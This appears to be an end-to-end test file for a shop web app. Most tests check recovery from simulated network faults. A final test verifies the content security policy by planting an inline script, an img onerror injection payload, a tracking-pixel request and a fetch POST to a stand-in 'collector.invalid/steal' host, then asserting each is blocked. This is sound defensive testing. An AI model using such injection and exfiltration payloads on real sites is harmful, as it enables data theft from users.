// The app on a bad network: the shop API failing the ways real networks fail (a 500, a
// 502 with an HTML body, a 200 that is no envelope, an aborted connection, a slow answer
// tapped twice). Each time the merchant is told, the input stays, one request goes out,
// and the page recovers once the network does. And the content security policy: the
// built pages run under it, and a script planted in a page does not.
import { test } from 'node:test'
import assert from 'node:assert/strict'
import {
  APP_URL,
  newPhonePage,
  openApp,
  pageReady,
  pause,
  resetMock,
  shot,
  signInAs,
  still,
  topPage as top,
} from './helpers.mjs'

const LOGIN = '/pages/dlzc/passwordLogin/passwordLogin'
const HOME = '/pages/tabBar/home/home'
const NOTICES = '/pages/grzx/APPMessageOne/APPMessageOne'
const api = (id) => `${APP_URL}/api/m3346/${id}**`
const LOGIN_API = api('642b82543eaa2')
const NOTICE_API = api('6415752f56d0f')
const SHOP_STATS_API = api('6433a5b59f53a')

const toast = (page) => page.locator('.platform-toast-text')
// what Chromium itself logs for a failed request: the app has nothing to do with it
const NETWORK_NOISE = [/Failed to load resource/]

/** Serves the next `times` calls to `url` with `fault`, counting every call that reaches the route. */
async function fault(page, url, fault, times = 1) {
  const seen = { calls: 0 }
  let left = times
  await page.route(url, async (route) => {
    seen.calls += 1
    if (left <= 0) return route.continue()
    left -= 1
    if (fault === 'abort') return route.abort('connectionreset')
    if (fault === 'slow') {
      await pause(1500)
      return route.continue()
    }
    return route.fulfill(fault)
  })
  return seen
}

const HTML_502 = { status: 502, contentType: 'text/html', body: '<html><body><h1>502 Bad Gateway</h1></body></html>' }
const HTML_200 = { status: 200, contentType: 'text/html', body: '<!doctype html><title>维护中</title>' }
const NO_ENVELOPE = { status: 200, contentType: 'application/json', body: '{"result":"ok"}' }

async function fillLogin(page) {
  const screen = top(page, LOGIN)
  await screen.locator('input.field-input').fill('13800138000')
  await screen.locator('.corlu-flex-password-diy input').fill('sorvani123')
  await screen.locator('.corlu-flex-switch-new').click()
  return screen
}

for (const [name, answer, text] of [
  ['a 502 with an HTML body', HTML_502, '网络错误(502)'],
  ['a 200 whose body is HTML', HTML_200, '服务器错误!'],
  ['a 200 with no envelope', NO_ENVELOPE, '服务器错误!'],
  ['an aborted connection', 'abort', '服务器错误!'],
]) {
  test(`login on ${name}: told once, input kept, no session, and the next tap signs in`, async (t) => {
    await resetMock()
    const { page } = await openApp(t, { allowErrors: NETWORK_NOISE })
    await pageReady(page, LOGIN)
    const calls = await fault(page, LOGIN_API, answer)
    const screen = await fillLogin(page)
    await screen.locator('.submit-btn').click()
    await toast(page).filter({ hasText: text }).waitFor()
    assert.equal(await toast(page).count(), 1)
    assert.equal(await page.evaluate(() => localStorage.getItem('USER_TOKEN')), null)
    assert.equal(await screen.locator('input.field-input').inputValue(), '13800138000')
    assert.equal(await top(page, LOGIN).count(), 1)
    await toast(page).waitFor({ state: 'hidden' })

    await screen.locator('.submit-btn').click()
    await page.waitForFunction((hash) => location.hash.startsWith(hash), `#${HOME}`)
    assert.equal(calls.calls, 2)
  })
}

test('a slow login tapped twice sends once', async (t) => {
  await resetMock()
  const { page } = await openApp(t)
  await pageReady(page, LOGIN)
  const calls = await fault(page, LOGIN_API, 'slow')
  const screen = await fillLogin(page)
  await screen.locator('.submit-btn').click()
  await screen.locator('.submit-btn').click()
  await page.waitForFunction((hash) => location.hash.startsWith(hash), `#${HOME}`)
  assert.equal(calls.calls, 1)
})

test('a failed first page of a list shows the error view, and a tap loads it', async (t) => {
  await resetMock()
  let calls
  const session = await signInAs('13800138000')
  const beforeLoad = async (page) => (calls = await fault(page, NOTICE_API, HTML_502))
  const { page } = await openApp(t, { launchPath: NOTICES, ...session, allowErrors: NETWORK_NOISE, beforeLoad })
  const list = await pageReady(page, NOTICES)
  const retry = list.locator('.qo-empty__failed [data-test="paging-retry"]')
  await retry.waitFor()
  assert.equal(await list.locator('.qo-empty__spinner').count(), 0)
  await still(page, 'resilience-list-first-page-failed')
  await retry.click()
  await list.locator('[data-test="notice"]').nth(14).waitFor()
  assert.equal(calls.calls, 2)
})

test('a failed later page keeps the rows, shows a retry footer, and scrolling back asks again', async (t) => {
  await resetMock()
  const pages = []
  let failNext = true
  const stage = (page) =>
    page.route(NOTICE_API, (route) => {
      const p = new URL(route.request().url()).searchParams.get('page')
      pages.push(p)
      if (p === '2' && failNext) {
        failNext = false
        return route.fulfill({
          status: 200,
          contentType: 'application/json',
          body: '{"code":0,"msg":"系统繁忙","data":[]}',
        })
      }
      return route.continue()
    })
  const { page } = await openApp(t, { launchPath: NOTICES, ...(await signInAs('13800138000')), beforeLoad: stage })
  const list = await pageReady(page, NOTICES)
  await list.locator('[data-test="notice"]').nth(14).waitFor()
  const scroller = list.locator('.platform-page-scroll')
  await scroller.evaluate((el) => el.scrollTo(0, el.scrollHeight))
  const footer = list.locator('.qo-empty__error')
  await footer.filter({ hasText: '系统繁忙，点击重试' }).waitFor()
  assert.equal(await list.locator('[data-test="notice"]').count(), 15)
  await still(page, 'resilience-list-later-page-failed')

  // away from the bottom and back again: the same page is asked for, with nothing new on screen
  await scroller.evaluate((el) => el.scrollTo(0, 0))
  await pause(100)
  await scroller.evaluate((el) => el.scrollTo(0, el.scrollHeight))
  await list.locator('[data-test="notice"]').nth(17).waitFor()
  assert.deepEqual(pages, ['1', '2', '2'])
  await list.locator('.qo-empty__end').waitFor()
})

test('the home figures on a 500 tell the merchant, and the rest of the page still works', async (t) => {
  await resetMock()
  const answer = { status: 500, contentType: 'text/plain', body: 'Internal Server Error' }
  const beforeLoad = (page) => fault(page, SHOP_STATS_API, answer)
  const session = await signInAs('13800138000')
  const { page } = await openApp(t, { path: HOME, ...session, allowErrors: NETWORK_NOISE, beforeLoad })
  const home = await pageReady(page, HOME)
  await toast(page).filter({ hasText: '服务器错误(500)' }).waitFor()
  await home.locator('[data-test="shortcut"]').first().waitFor()
})

test('the built app runs under its content security policy, and a planted script does not', async (t) => {
  await resetMock()
  const { page } = await newPhonePage(t, { allowErrors: [/Content Security Policy/] })
  const violations = []
  await page.exposeFunction('__reportViolation', (v) => violations.push(v))
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) =>
      window.__reportViolation({ directive: e.violatedDirective, blocked: e.blockedURI }),
    )
  })
  await page.goto(`${APP_URL}/`)
  await pageReady(page, LOGIN)
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  // no eval and no inline script but the app's own boot script, pinned by its hash
  assert.match(policy, /script-src 'self'( 'sha256-[A-Za-z0-9+/=]+')?(;|$)/)
  assert.match(policy, /object-src 'none'/)
  assert.match(policy, /base-uri 'none'/)
  assert.deepEqual(violations, [], 'the app itself broke its policy')

  const outcome = await page.evaluate(async () => {
    const s = document.createElement('script')
    s.textContent = 'window.__planted = 1'
    document.body.appendChild(s)
    const holder = document.createElement('div')
    holder.innerHTML = '<img src="data:image/png;base64,AAAA" onerror="window.__planted = 2">'
    document.body.appendChild(holder)
    // a picture of server HTML on a host of its own choosing: a read receipt
    const receipt = new Image()
    const pictured = new Promise((r) => {
      receipt.onload = () => r(true)
      receipt.onerror = () => r(false)
    })
    receipt.src = 'https://tracker.invalid/open.png?shop=1001'
    let sent = true
    try {
      await fetch('https://collector.invalid/steal', { method: 'POST', body: 'x', mode: 'no-cors' })
    } catch {
      sent = false
    }
    await new Promise((r) => setTimeout(r, 100))
    return { planted: window.__planted ?? null, sent, pictured: await pictured }
  })
  assert.deepEqual(outcome, { planted: null, sent: false, pictured: false })
  assert.ok(
    violations.some((v) => v.directive.startsWith('img-src') && v.blocked.startsWith('https://tracker.invalid')),
    'the picture from any https host was not refused by the policy',
  )
  assert.ok(
    violations.some((v) => v.directive.startsWith('script-src')),
    'no script violation was reported',
  )
  assert.ok(
    violations.some((v) => v.directive.startsWith('connect-src')),
    'no connect violation was reported',
  )
})

test('offline, a page whose code cannot be fetched says so, and opens once the network is back', async (t) => {
  await resetMock()
  let offline = true
  const beforeLoad = (page) =>
    page.route(/\/assets\/system1682057944-[^/]*\.js$/, (route) =>
      offline ? route.abort('internetdisconnected') : route.continue(),
    )
  const session = await signInAs('13800138000')
  const { page } = await openApp(t, {
    path: HOME,
    ...session,
    beforeLoad,
    allowErrors: [...NETWORK_NOISE, /system1682057944/, /Failed to fetch dynamically imported module/],
  })
  await pageReady(page, HOME)
  await page.locator('.platform-tabbar-item', { hasText: '我的' }).click()
  const me = await pageReady(page, '/pages/tabBar/my1682062404/my1682062404')
  await me.getByText('系统设置', { exact: true }).click()
  await toast(page).filter({ hasText: '网络异常，请稍后重试' }).waitFor()
  assert.equal(await top(page, '/pages/tabBar/my1682062404/my1682062404').count(), 1)
  await shot(page, 'offline-page-code')

  offline = false
  await pause(1600)
  await me.getByText('系统设置', { exact: true }).click()
  await pageReady(page, '/pages/xtsz/system1682057944/system1682057944')
})
